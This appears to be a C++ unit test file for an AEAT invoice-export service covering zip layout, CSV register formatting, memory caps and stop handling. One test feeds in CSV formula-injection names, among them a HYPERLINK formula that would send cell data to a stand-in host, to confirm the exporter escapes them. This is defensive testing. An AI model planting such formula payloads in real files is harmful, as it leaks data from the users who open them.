#include "services/aeat/aeat_export_service.h"

#include <gtest/gtest.h>
#include <sys/resource.h>
#include <sys/wait.h>
#include <unistd.h>
#include <nlohmann/json.hpp>

#include <filesystem>
#include <fstream>
#include <string>

#include "services/store/storage_test_support.h"
#include "support/loop_stop_cases.h"
#include "support/python_script.h"

namespace qv::services::testing {
namespace {

using qv::testing::run_command;

std::string member(const std::filesystem::path& zip, const std::string& name) {
  return run_command("unzip -p '" + zip.string() + "' '" + name + "'").output;
}

class AeatExportTest : public StoreTest {
 protected:
  void add(const std::string& number, const std::string& date, const std::string& environment,
           const std::string& xml, const std::string& signed_xml, const std::string& type = "F1",
           const json& subtotal = 1234.5) {
    exec(
        "INSERT INTO invoices (invoice_series, invoice_number, full_invoice_number, issue_date, "
        "invoice_type, issuer_nif, issuer_name, recipient_nif, recipient_name, subtotal, "
        "total_vat, total_amount, hash_value, previous_hash, generation_timestamp, invoice_data, "
        "xml_content, signed_xml, environment, aeat_status, aeat_csv) VALUES ('F', ?, ?, ?, ?, "
        "'B12345678', 'Emisor; \"SL\"', '12345678Z', 'Cliente', ?, 2.675, 0.125, ?, '', "
        "'2026-01-01T10:00:00+01:00', ?, ?, ?, ?, 'Correcto', 'CSV1')",
        {number, "F-" + number, date, type, subtotal, "H" + number + type,
         json({{"n", number}, {"ñ", "€"}}).dump(), xml, signed_xml, environment});
  }
  std::filesystem::path dest() const { return root() / "new" / "aeat.zip"; }
};

TEST_F(AeatExportTest, RecordsByTrimesterWithRegisterAndManifest) {
  add("25/17", "2026-02-10", "LOCAL_COMPLIANCE", "<plain/>", "<signed/>");
  add("2", "2026-05-10", "local_compliance", "<plain2/>", "");
  add("3", "2026-03-01", "production", "<sent/>", "<signed3/>");
  add("4", "2026-11-30", "preproduction", "", "");
  add("25/17", "2026-02-10", "local_compliance", "<annul/>", "<annul-signed/>", "ANUL", nullptr);

  const json result = AEATExportService(store()).export_year(2026, "B12345678", dest());
  EXPECT_EQ(result["invoices"], 5);
  EXPECT_EQ(result["per_trimester"], json({{"1", 3}, {"2", 1}, {"3", 0}, {"4", 1}}));
  EXPECT_EQ(result["skipped_no_xml"], 1);
  EXPECT_EQ(run_command("unzip -tq '" + dest().string() + "'").status, 0);
  const std::string names = run_command("unzip -Z1 '" + dest().string() + "'").output;
  EXPECT_EQ(names,
            "trimester_1/aeat/F-25_17.xml\ntrimester_1/internal/F-25_17.json\n"
            "trimester_1/aeat/F-25_17_5.xml\ntrimester_1/internal/F-25_17_5.json\n"
            "trimester_1/aeat/F-3.xml\ntrimester_1/internal/F-3.json\n"
            "trimester_2/aeat/F-2.xml\ntrimester_2/internal/F-2.json\n"
            "trimester_4/internal/F-4.json\n"
            "registers_2026.csv\nmanifest.txt\n");
  EXPECT_EQ(member(dest(), "trimester_1/aeat/F-25_17.xml"), "<signed/>");
  EXPECT_EQ(member(dest(), "trimester_2/aeat/F-2.xml"), "<plain2/>");
  EXPECT_EQ(member(dest(), "trimester_1/aeat/F-3.xml"), "<sent/>");
  EXPECT_EQ(member(dest(), "trimester_1/internal/F-25_17.json"), R"({"n":"25/17","ñ":"€"})");
  const std::string csv = member(dest(), "registers_2026.csv");
  EXPECT_EQ(csv.substr(0, 3), "\xEF\xBB\xBF");
  EXPECT_NE(csv.find("T1;F;25/17;2026-02-10;B12345678;\"Emisor; \"\"SL\"\"\";12345678Z;Cliente;"
                     "1234,50;2,67;0,12;Correcto;CSV1;H25/17F1;\r\n"),
            std::string::npos)
      << csv;
  EXPECT_NE(csv.find(";Cliente;;2,67;0,12;"), std::string::npos);
  EXPECT_EQ(member(dest(), "manifest.txt").substr(member(dest(), "manifest.txt").find("Fiscal")),
            "Fiscal year:  2026\nIssuer NIF:   B12345678\nTotal:        5 invoices\n"
            "  T1 (Jan-Mar): 3\n  T2 (Apr-Jun): 1\n  T3 (Jul-Sep): 0\n  T4 (Oct-Dec): 1\n"
            "Skipped (no xml_content, never submitted): 1\n");
  EXPECT_EQ(AEATExportService(store()).available_years("B12345678"), std::vector<int64_t>{2026});
}

// Customer names a spreadsheet would run stay text in the register, as python's csv reads it.
TEST_F(AeatExportTest, FormulaLikeNamesStayTextInTheRegister) {
  const std::vector<std::string> names = {"=HYPERLINK(\"http://x.example/\"&A1,\"ok\")",
                                          "@SUM(1+1)", "+34 Tienda", "-2+3 Bar"};
  for (std::size_t i = 0; i < names.size(); ++i) {
    add(std::to_string(i + 1), "2026-02-10", "production", "<sent/>", "");
    exec("UPDATE invoices SET recipient_name = ? WHERE invoice_number = ?",
         {names[i], std::to_string(i + 1)});
  }
  AEATExportService(store()).export_year(2026, "B12345678", dest());
  qv::testing::write_file(root() / "register.csv", member(dest(), "registers_2026.csv"));
  const json cells = qv::testing::run_python_script(root(), R"(
import csv, json, sys
rows = list(csv.reader(open(sys.argv[1], encoding='utf-8-sig', newline=''), delimiter=';'))
print(json.dumps([row[7] for row in rows[1:]] + [rows[1][8]]))
)",
                                                    {(root() / "register.csv").string()});
  json expected = json::array();
  for (const std::string& name : names) expected.push_back("'" + name);
  expected.push_back("1234,50");
  EXPECT_EQ(cells, expected);
}

TEST_F(AeatExportTest, AnOlderArchiveIsReplacedAndAnEmptyYearStillWrites) {
  std::filesystem::create_directories(dest().parent_path());
  qv::testing::write_file(dest(), "older archive");
  const json empty = AEATExportService(store()).export_year(2020, "B12345678", dest());
  EXPECT_EQ(empty["invoices"], 0);
  EXPECT_EQ(empty["per_trimester"], json({{"1", 0}, {"2", 0}, {"3", 0}, {"4", 0}}));
  EXPECT_EQ(run_command("unzip -Z1 '" + dest().string() + "'").output,
            "registers_2020.csv\nmanifest.txt\n");
  EXPECT_EQ(std::filesystem::directory_iterator(dest().parent_path())->path(), dest());
}

// The address space the process has mapped now, from /proc/self/status.
rlim_t mapped_bytes() {
  std::ifstream status("/proc/self/status");
  for (std::string line; std::getline(status, line);) {
    if (line.rfind("VmSize:", 0) == 0) return std::stoull(line.substr(7)) * 1024;
  }
  return 0;
}

TEST_F(AeatExportTest, AYearLargerThanTheMemoryCapExportsUnderIt) {
  constexpr int RECORDS = 1200;
  constexpr rlim_t CAP = 48u << 20;
  // 64 KB of record XML each: 75 MB for the year, more than the cap.
  const std::string xml = "<r>" + std::string(64 * 1024, 'x') + "</r>";
  {
    utils::sqlite::Connection c = conn();
    c.begin();
    for (int i = 1; i <= RECORDS; ++i) {
      c.execute(
          "INSERT INTO invoices (invoice_series, invoice_number, full_invoice_number, "
          "issue_date, invoice_type, issuer_nif, hash_value, invoice_data, xml_content, "
          "environment) VALUES ('F', ?, ?, ?, 'F1', 'B12345678', ?, '{}', ?, 'production')",
          {std::to_string(i), "F-" + std::to_string(i),
           "2026-" + std::string(i % 12 < 9 ? "0" : "") + std::to_string(i % 12 + 1) + "-15",
           "H" + std::to_string(i), std::to_string(i) + xml});
    }
    c.commit();
  }
  const pid_t child = ::fork();
  ASSERT_GE(child, 0);
  if (child == 0) {
    const rlim_t limit = mapped_bytes() + CAP;
    const rlimit cap{limit, limit};
    if (mapped_bytes() == 0 || ::setrlimit(RLIMIT_AS, &cap) != 0) ::_exit(2);
    try {
      const json result = AEATExportService(store()).export_year(2026, "B12345678", dest());
      ::_exit(result["invoices"] == RECORDS ? 0 : 3);
    } catch (...) {
      ::_exit(1);
    }
  }
  int status = 0;
  ASSERT_EQ(::waitpid(child, &status, 0), child);
  ASSERT_TRUE(WIFEXITED(status));
  ASSERT_EQ(WEXITSTATUS(status), 0);
  EXPECT_EQ(run_command("unzip -tq '" + dest().string() + "'").status, 0);
  EXPECT_EQ(member(dest(), "trimester_4/aeat/F-11.xml"), "11" + xml);
  EXPECT_EQ(std::filesystem::directory_iterator(dest().parent_path())->path(), dest());
}

// A stop asked once the first record is written ends the export before the next: no archive is
// placed, the earlier one at the path stays and no temporary file is left; the control writes
// the year.
TEST_F(AeatExportTest, AStopBetweenTwoRecordsPlacesNoArchive) {
  add("1", "2026-02-10", "production", "<one/>", "");
  add("2", "2026-05-10", "production", "<two/>", "");
  add("3", "2026-08-10", "production", "<three/>", "");
  qv::testing::run_archive_cases(dest(), 3, [&](const auto& run, const utils::LoopStop& between) {
    const json result = AEATExportService(store()).export_year(2026, "B12345678", dest(), between);
    if (run.stop) {
      EXPECT_EQ(result, (json{{"stopped", true}}));
    } else {
      EXPECT_EQ(result["invoices"], 3);
      EXPECT_EQ(member(dest(), "trimester_3/aeat/F-3.xml"), "<three/>");
    }
  });
}

TEST(AeatExportValues, MonthsTrimestersAndAmounts) {
  EXPECT_EQ(aeat_export::parse_month("2026-07-01"), 7);
  EXPECT_EQ(aeat_export::parse_month("2026-07-01T10:00"), 7);
  EXPECT_EQ(aeat_export::parse_month("20260701"), 1);
  EXPECT_EQ(aeat_export::parse_month(nullptr), 1);
  EXPECT_EQ(aeat_export::parse_month("2026-ab-01"), 1);
  for (const auto& [month, trim] :
       {std::pair{1, 1}, {3, 1}, {4, 2}, {9, 3}, {12, 4}, {0, 1}, {13, 1}}) {
    EXPECT_EQ(aeat_export::trimester_for(month), trim) << month;
  }
  struct Case {
    json value;
    const char* text;
  };
  const Case cases[] = {{0.125, "0,12"},   {0.375, "0,38"}, {2.675, "2,67"},  {1234.5, "1234,50"},
                        {-0.001, "-0,00"}, {0, "0,00"},     {"12,5", "12,5"}, {" 3e2 ", "300,00"},
                        {nullptr, ""},     {"", ""}};
  for (const Case& c : cases) EXPECT_EQ(aeat_export::format_decimal_es(c.value), c.text) << c.value;
}

}  // namespace
}  // namespace qv::services::testing
